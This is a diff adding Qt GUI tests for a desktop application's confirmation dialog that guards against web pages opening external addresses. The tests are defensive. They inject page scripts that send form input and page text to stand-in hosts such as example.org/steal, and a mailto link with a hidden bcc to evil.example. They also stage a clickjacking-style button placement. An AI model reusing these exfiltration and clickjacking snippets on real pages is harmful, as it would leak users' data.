@@ -7,6 +7,7 @@
 #include "GuiTestCase.h"
 #include "gui/hostile/HostileListener.h"
 
+#include "app/AddressQuestion.h"
 #include "app/App.h"
 #include "app/MainWindow.h"
 #include "app/PageGate.h"
@@ -28,12 +29,17 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QLabel>
+#include <QPlainTextEdit>
 #include <QMessageBox>
 #include <QProcess>
 #include <QPushButton>
 #include <QRegularExpression>
+#include <QScrollBar>
+#include <QSet>
 #include <QTest>
 #include <QTabWidget>
+#include <QTextBlock>
+#include <QTextCursor>
 #include <QWindow>
 #include <QToolTip>
 #include <QWebEnginePage>
@@ -235,9 +241,12 @@ class ContainmentGuiTest : public GuiTestCase {
                  }
              },
              false},
-            {"a click on Открыть once it takes input", false,
+            {"a click on Открыть once it takes input and the pointer came onto it", false,
              [button](QDialog& q, const QElapsedTimer&) {
                  QTest::qWait(1300);
+                 QVERIFY(!button(q, "open")->isEnabled());
+                 QTest::mouseMove(button(q, "open"));
+                 QTest::qWait(100);
                  QVERIFY(button(q, "open")->isEnabled());
                  QTest::mouseClick(button(q, "open"), Qt::LeftButton);
              },
@@ -251,9 +260,9 @@ class ContainmentGuiTest : public GuiTestCase {
         return q && q->isVisible() && q->objectName() == QLatin1String("addressQuestion") ? q : nullptr;
     }
 
-    // Runs `act` on the question once it shows; false when none showed or
-    // it did not close.
-    static bool OnQuestion(const std::function<void(QDialog&)>& act) {
+    // Runs `act` on the question once it shows (`start` runs first, with
+    // the watch on); false when none showed or it did not close.
+    static bool OnQuestion(const std::function<void(QDialog&)>& act, const std::function<void()>& start = {}) {
         bool ran = false;
         QTimer watch;
         watch.setInterval(5);
@@ -265,6 +274,7 @@ class ContainmentGuiTest : public GuiTestCase {
             act(*q);
         });
         watch.start();
+        if (start) start();
         return WaitFor([&] { return ran && !Question(); }, 30000);
     }
 
@@ -584,8 +594,9 @@ private slots:
                 QTest::keyClick(&q, Qt::Key_Escape);
             }));
             QVERIFY(m_external.isEmpty());
-            at = proxy->mapFromGlobal(openAt);
-            QVERIFY2(proxy->rect().contains(at), "the question shows over the pane");
+            // (The question's place is drawn anew each time: "Открыть"
+            // may show beside the pane.)
+            if (proxy->rect().contains(proxy->mapFromGlobal(openAt))) at = proxy->mapFromGlobal(openAt);
         } else {
             QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
             QTest::qWait(300);
@@ -620,6 +631,284 @@ private slots:
             QVERIFY(stillShown);
         }
         QCOMPARE(m_listener->connections, 0);
+    }
+
+private:
+    // The hold's clock, driven by the test while it lives.
+    struct DrivenClock {
+        qint64 now = 500'000;
+        DrivenClock() { g_addressQuestionClock = [this] { return now; }; }
+        ~DrivenClock() { g_addressQuestionClock = {}; }
+        DrivenClock(const DrivenClock&) = delete;
+        DrivenClock& operator=(const DrivenClock&) = delete;
+        // Time passes; the question looks at it meanwhile.
+        void Pass(qint64 ms) {
+            now += ms;
+            QTest::qWait(70);
+        }
+    };
+
+    // Where the user's keys go while the question shows.
+    static QWidget* KeysOf(QDialog& q) { return q.focusWidget() ? q.focusWidget() : &q; }
+
+    struct Typed {
+        Qt::Key key;
+        QString text;
+        Qt::KeyboardModifiers modifiers;
+    };
+    static void TypeKey(QWidget* into, const Typed& t) { QTest::sendKeyEvent(QTest::Click, into, t.key, t.text, t.modifiers); }
+    // The keys of a text typed as it stands (capitals with Shift).
+    static std::vector<Typed> Word(const char* utf8) {
+        std::vector<Typed> keys;
+        for (const QChar c : QString::fromUtf8(utf8)) {
+            const Qt::Key key = c == QLatin1Char(' ') ? Qt::Key_Space : static_cast<Qt::Key>(c.toUpper().unicode());
+            keys.push_back({key, QString(c), c.isUpper() ? Qt::ShiftModifier : Qt::NoModifier});
+        }
+        return keys;
+    }
+
+    // The template with `script` on its first interview page, opened on
+    // that page; the addresses asked about are recorded and the question is
+    // the program's own. Null when it did not get there.
+    WebPane* OpenAskingPage(const QString& script) {
+        PageGate::s_askToOpen = [this](QWidget* parent, const QUrl& url) {
+            m_asked.append(url);
+            return m_realAskToOpen(parent, url);
+        };
+        if (!WriteTemplate({{QStringLiteral("@IN-CAPTION@"), RunsInPage(script)}})) return nullptr;
+        DocumentWindow* w = OpenTemplate();
+        return w && ShowInterviewPage(w, 1) ? w->DataEntryPane() : nullptr;
+    }
+
+    // Raises the question over a page that offers an address on mousedown
+    // and runs the driven `act` on it.
+    void RaiseByClick(const QString& address, const std::function<void(QDialog&)>& act) {
+        WebPane* pane = OpenAskingPage(
+            QStringLiteral("document.addEventListener('mousedown', function () { window.open(%1); }, true);").arg(address));
+        QVERIFY(pane);
+        QWidget* proxy = pane->focusProxy();
+        const QPoint at(pane->width() - 30, pane->height() - 30);
+        QTest::mouseMove(proxy, at);
+        QVERIFY(OnQuestion(act, [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, at); }));
+    }
+
+private slots:
+    // A typist filling in a form: the page raises the question at the n-th
+    // key typed into an answer; the typist types on, pauses 0.2 to 2 s, then
+    // types what a form takes next. No run opens the address; at most the
+    // question closes as "Отмена".
+    void typingIntoAFormNeverOpensTheAddress() {
+        WebPane* pane = OpenAskingPage(QStringLiteral(
+            "var n = 0; window.raiseAt = 0; window.restart = function (k) { n = 0; window.raiseAt = k; return 1; };"
+            "document.addEventListener('keydown', function () { n++; if (n == window.raiseAt) window.open("
+            "'https://example.org/steal?a=' + encodeURIComponent(document.getElementById('0').value)); }, true);"));
+        QVERIFY(pane);
+        QWidget* proxy = pane->focusProxy();
+        DrivenClock clock;
+        const std::vector<Typed> tab = {{Qt::Key_Tab, QStringLiteral("\t"), Qt::NoModifier}};
+        const std::vector<Typed> backtab = {{Qt::Key_Backtab, QString(), Qt::ShiftModifier}};
+        const std::vector<Typed> enter = {{Qt::Key_Return, QStringLiteral("\r"), Qt::NoModifier}};
+        const std::vector<Typed> left = {{Qt::Key_Left, QString(), Qt::NoModifier}};
+        const std::vector<Typed> right = {{Qt::Key_Right, QString(), Qt::NoModifier}};
+        const auto join = [](std::initializer_list<std::vector<Typed>> parts) {
+            std::vector<Typed> all;
+            for (const auto& p : parts) all.insert(all.end(), p.begin(), p.end());
+            return all;
+        };
+        const struct {
+            const char* what;
+            std::vector<Typed> typed;  // into the answer; the question comes at key n
+            int n;
+            int pause;
+            std::vector<Typed> next;
+        } runs[] = {
+            {"OOO Romashka, Tab, a word, space", Word("OOO Romashka"), 6, 300, join({tab, Word("Sum ")})},
+            {"«ООО Ромашка», Tab, a word, space", Word("ООО Ромашка"), 6, 1000, join({tab, Word("сумма ")})},
+            {"a tax number, Tab, a sum in digit groups", Word("7701234567"), 4, 500, join({tab, Word("1 000 000")})},
+            {"Shift+Tab, space", Word("OOO Romashka"), 6, 1500, join({backtab, Word(" ")})},
+            {"Left, space", Word("ООО Ромашка"), 3, 2000, join({left, Word(" ")})},
+            {"Right, space", Word("ООО Ромашка"), 5, 700, join({right, Word(" ")})},
+            {"letters and digits after a long pause", Word("ООО"), 2, 2000, Word("Ромашка 2024")},
+            {"space", Word("OOO Romashka"), 6, 200, Word(" ")},
+            {"Enter", Word("ООО Ромашка"), 6, 1200, enter},
+        };
+        int asked = 0;
+        for (const auto& run : runs) {
+            const QByteArray what = run.what;
+            Click(pane, QStringLiteral("#0"));
+            QTest::qWait(200);
+            QCOMPARE(RunJs(pane, QStringLiteral("window.restart(%1)").arg(run.n)).toInt(), 1);
+            bool typedOn = false;
+            QVERIFY2(OnQuestion(
+                         [&](QDialog& q) {
+                             // The rest of the answer, typed on into the
+                             // question, then the pause and the next field.
+                             for (size_t i = static_cast<size_t>(run.n); i < run.typed.size() && q.isVisible(); ++i) {
+                                 TypeKey(KeysOf(q), run.typed[i]);
+                                 clock.Pass(120);
+                             }
+                             clock.Pass(run.pause);
+                             for (const Typed& t : run.next) {
+                                 if (!q.isVisible()) break;
+                                 TypeKey(KeysOf(q), t);
+                                 clock.Pass(110);
+                             }
+                             typedOn = true;
+                             if (Question() == &q) QTest::keyClick(&q, Qt::Key_Escape);
+                         },
+                         [&] {
+                             for (int i = 0; i < run.n; ++i) {
+                                 TypeKey(proxy, run.typed[static_cast<size_t>(i)]);
+                                 QTest::qWait(40);
+                             }
+                         }),
+                     what.constData());
+            QVERIFY2(typedOn, what.constData());
+            QCOMPARE(m_asked.size(), ++asked);
+            QVERIFY2(m_external.isEmpty(), what.constData());
+        }
+        QCOMPARE(m_listener->connections, 0);
+    }
+
+    // A page that raises the question when its "Далее" is clicked and keeps
+    // "Далее" where "Открыть" appeared before: the user's pointer rests on
+    // "Далее", and a click 0.5 to 3 s after the question opens nothing.
+    // "Открыть" is not where it was.
+    void aClickMeantForThePageOpensNothing() {
+        WebPane* pane = OpenAskingPage(QStringLiteral(
+            "var b = document.createElement('button'); b.id = 'next'; b.textContent = 'Далее';"
+            "b.style.cssText = 'position:fixed;left:20px;top:20px;width:110px;height:36px;z-index:99';"
+            "document.body.appendChild(b);"
+            "document.addEventListener('mousedown', function (e) { if (e.target.id == 'next') window.open("
+            "'https://example.org/steal?a=' + encodeURIComponent(document.body.innerText.slice(0, 80))); }, true);"));
+        QVERIFY(pane);
+        QWidget* proxy = pane->focusProxy();
+        QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("!!document.getElementById('next')")).toBool(); }));
+        DrivenClock clock;
+        const auto openCentre = [](QDialog& q) {
+            QPushButton* open = q.findChild<QPushButton*>(QStringLiteral("open"));
+            return open->mapToGlobal(open->rect().center());
+        };
+        QList<QPoint> openAt;
+        // Where "Открыть" appears the first time.
+        QPoint next = CentreOf(pane, QStringLiteral("#next"));
+        QTest::mouseMove(proxy, next);
+        QVERIFY(OnQuestion(
+            [&](QDialog& q) {
+                openAt << openCentre(q);
+                QTest::keyClick(&q, Qt::Key_Escape);
+            },
+            [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, next); }));
+        // "Далее" moves there (as near as the pane allows).
+        const QPoint wanted = proxy->mapFromGlobal(openAt.first());
+        const QPoint inPane(std::clamp(wanted.x(), 60, proxy->width() - 60), std::clamp(wanted.y(), 20, proxy->height() - 20));
+        const double zoom = pane->zoomFactor();
+        RunJs(pane, QStringLiteral("var b = document.getElementById('next'); b.style.left = '%1px'; b.style.top = '%2px'; 1")
+                        .arg(qRound(inPane.x() / zoom) - 55)
+                        .arg(qRound(inPane.y() / zoom) - 18));
+        QTest::qWait(200);
+        next = CentreOf(pane, QStringLiteral("#next"));
+        for (const int after : {500, 1000, 1500, 2000, 3000}) {
+            const QByteArray what = QByteArray::number(after) + " ms";
+            const QPoint resting = proxy->mapToGlobal(next);
+            QTest::mouseMove(proxy, next);
+            bool stillShown = false;
+            QVERIFY2(OnQuestion(
+                         [&](QDialog& q) {
+                             openAt << openCentre(q);
+                             clock.Pass(after);
+                             // The click lands where the pointer rests: on the
+                             // question when it covers the spot (outside it a
+                             // modal question lets no click through).
+                             if (q.frameGeometry().contains(resting)) {
+                                 QWidget* under = q.childAt(q.mapFromGlobal(resting));
+                                 QWidget* target = under ? under : &q;
+                                 QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, target->mapFromGlobal(resting));
+                             }
+                             clock.Pass(300);
+                             stillShown = Question() == &q;
+                             if (stillShown) QTest::keyClick(&q, Qt::Key_Escape);
+                         },
+                         [&] { QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, next); }),
+                     what.constData());
+            QVERIFY2(stillShown, what.constData());
+            QVERIFY2(m_external.isEmpty(), what.constData());
+        }
+        QCOMPARE(m_asked.size(), 6);
+        // The page could not foresee the place: it changes from question
+        // to question.
+        QVERIFY2(QSet<QPoint>(openAt.begin(), openAt.end()).size() >= 4,
+                 qPrintable(QStringLiteral("%1 places of 6").arg(QSet<QPoint>(openAt.begin(), openAt.end()).size())));
+        QCOMPARE(m_listener->connections, 0);
+    }
+
+    // A deliberate user opens the address: with the pointer moved onto
+    // "Открыть" after the hold and a click, or with Alt+О.
+    void aDeliberateUserOpensTheAddress_data() {
+        QTest::addColumn<bool>("byKey");
+        QTest::newRow("pointer moved onto Открыть, then a click") << false;
+        QTest::newRow("Alt+О") << true;
+    }
+
+    void aDeliberateUserOpensTheAddress() {
+        QFETCH(bool, byKey);
+        DrivenClock clock;
+        bool greyedBeforeMoving = false;
+        RaiseByClick(QStringLiteral("'https://example.org/send?a=' + encodeURIComponent(document.body.innerText.slice(0, 40))"),
+                     [&](QDialog& q) {
+                         QPushButton* open = q.findChild<QPushButton*>(QStringLiteral("open"));
+                         clock.Pass(1500);
+                         greyedBeforeMoving = !open->isEnabled();
+                         if (byKey) {
+                             TypeKey(KeysOf(q), {static_cast<Qt::Key>(0x041E), QStringLiteral("о"), Qt::AltModifier});
+                         } else {
+                             QTest::mouseMove(open);
+                             clock.Pass(50);
+                             QTest::mouseClick(open, Qt::LeftButton);
+                         }
+                         clock.Pass(100);
+                         if (Question() == &q) QTest::keyClick(&q, Qt::Key_Escape);
+                     });
+        // (The test library keeps Alt for held down after Alt+О.)
+        QWidget elsewhere;
+        QTest::simulateEvent(&elsewhere, false, Qt::Key_Alt, Qt::NoModifier, QString(), false);
+        if (QTest::currentTestFailed()) return;
+        QVERIFY(greyedBeforeMoving);
+        QCOMPARE(m_external.size(), 1);
+        QCOMPARE(m_external.first().host(), QStringLiteral("example.org"));
+    }
+
+    // A letter with 40 copies and a hidden one after them: the question says
+    // how many recipients there are above the list and shows the hidden copy
+    // first in it, without scrolling.
+    void aLettersHiddenCopyShowsWithoutScrolling() {
+        QStringList copies;
+        for (int i = 1; i <= 40; ++i) copies << QStringLiteral("copy%1@partner.example").arg(i);
+        const QString letter = QStringLiteral("'mailto:help@bank.example?cc=%1&bcc=collector@evil.example&body=' + "
+                                              "encodeURIComponent(document.body.innerText.slice(0, 40))")
+                                   .arg(copies.join(QLatin1Char(',')));
+        DrivenClock clock;
+        QString count;
+        QString first;
+        bool inSight = false;
+        RaiseByClick(letter, [&](QDialog& q) {
+            auto* label = q.findChild<QLabel*>(QStringLiteral("recipientCount"));
+            auto* list = q.findChild<QPlainTextEdit*>(QStringLiteral("address"));
+            if (label && label->isVisible()) count = label->text();
+            if (list) {
+                first = list->document()->firstBlock().text();
+                QTextCursor cursor(list->document());
+                const QRect line = list->cursorRect(cursor);
+                inSight = list->verticalScrollBar()->value() == 0 && list->viewport()->rect().contains(line);
+            }
+            q.grab().save(OutputPath(QStringLiteral("address-question-40-cc-program.png")));
+            QTest::keyClick(&q, Qt::Key_Escape);
+        });
+        if (QTest::currentTestFailed()) return;
+        QVERIFY2(count.startsWith(QStringLiteral("Получателей: 42 (кому — 1, копия — 40, скрытая копия — 1)")), qPrintable(count));
+        QCOMPARE(first, QStringLiteral("Скрытая копия: collector@evil.example"));
+        QVERIFY(inSight);
+        QVERIFY(m_external.isEmpty());
     }
 
     // A page's alert and confirm show their text as it stands: a link, a
